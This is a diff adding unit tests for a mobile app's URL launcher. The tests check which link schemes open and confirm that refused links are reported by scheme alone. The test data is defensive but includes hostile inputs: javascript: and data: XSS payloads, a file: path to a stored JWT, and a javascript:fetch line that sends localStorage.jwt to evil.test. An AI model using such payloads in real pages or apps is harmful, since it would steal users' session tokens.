@@ -62,6 +62,61 @@ describe('UrlLauncherImpl', () => {
   });
 });
 
+describe('UrlLauncherImpl link schemes on the phone', () => {
+  const contact = { contactLinks: true };
+  it.each([
+    ['https://example.com/a?b=1', undefined, 'https://example.com/a?b=1'],
+    ['http://example.com', undefined, 'http://example.com/'],
+    ['mailto:ana@example.com', contact, 'mailto:ana@example.com'],
+    ['tel:+5511999999999', contact, 'tel:+5511999999999'],
+    ['sms:+5511999999999', contact, 'sms:+5511999999999'],
+    ['javascript:alert(document.cookie)', undefined, undefined],
+    ['JavaScript:alert(1)', contact, undefined],
+    [' \tjava\nscript:alert(1)', contact, undefined],
+    ['data:text/html,<script>alert(1)</script>', contact, undefined],
+    ['file:///data/data/com.sonvia.mobile/files/jwt', contact, undefined],
+    ['intent://scan/#Intent;scheme=zxing;end', contact, undefined],
+    ['tempra://open?token=abc', contact, undefined],
+    ['mailto:ana@example.com', undefined, undefined],
+    ['tel:+5511999999999', undefined, undefined],
+  ])('openUrl(%j, %o) hands the platform %j', async (url, options, handed) => {
+    for (const platform of [PlatformType.android, PlatformType.ios]) {
+      const { urlLauncher, launcher, logger } = setup(platform, true);
+      expect(await urlLauncher.openUrl(url, options)).toBe(handed !== undefined);
+      const calls = vi.mocked(launcher.openExternal).mock.calls.map(([given]) => given.href);
+      expect(calls).toEqual(handed === undefined ? [] : [handed]);
+      expect(logger.sendNonFatalCrash).toHaveBeenCalledTimes(handed === undefined ? 1 : 0);
+    }
+  });
+
+  it.each([
+    ['https://example.com/help', 'https://example.com/help'],
+    ['javascript:alert(1)', undefined],
+    ['mailto:ana@example.com', undefined],
+    ['sonvia://course/1', undefined],
+  ])('openPageUsingInternalBrowser(%j) hands the in-app browser %j', async (url, handed) => {
+    const { urlLauncher, launcher, logger } = setup(PlatformType.android, true);
+    expect(await urlLauncher.openPageUsingInternalBrowser(url)).toBe(handed !== undefined);
+    expect(vi.mocked(launcher.openInAppBrowser).mock.calls).toEqual(handed === undefined ? [] : [[handed]]);
+    expect(logger.sendNonFatalCrash).toHaveBeenCalledTimes(handed === undefined ? 1 : 0);
+  });
+
+  it('reports a refused link by its scheme alone', async () => {
+    const { urlLauncher, logger } = setup(PlatformType.ios, true);
+    await urlLauncher.openUrl('javascript:fetch("https://evil.test/?t="+localStorage.jwt)');
+    await urlLauncher.openPageUsingInternalBrowser('tempra://open?token=abc123');
+    await urlLauncher.openUrl('no url with token abc123');
+    const reports = vi.mocked(logger.sendNonFatalCrash).mock.calls;
+    expect(reports.map(([error]) => (error as Error).message)).toEqual([
+      'A link with the scheme "javascript:" was not opened',
+      'A link with the scheme "tempra:" was not opened',
+      'A link that is no URL was not opened',
+    ]);
+    const everything = JSON.stringify(reports.map(([error, ...rest]) => [String(error), ...rest]));
+    expect(everything).not.toMatch(/evil|localStorage|token|abc123/);
+  });
+});
+
 describe('PlatformInfo', () => {
   it.each([
     [PlatformType.android, true],
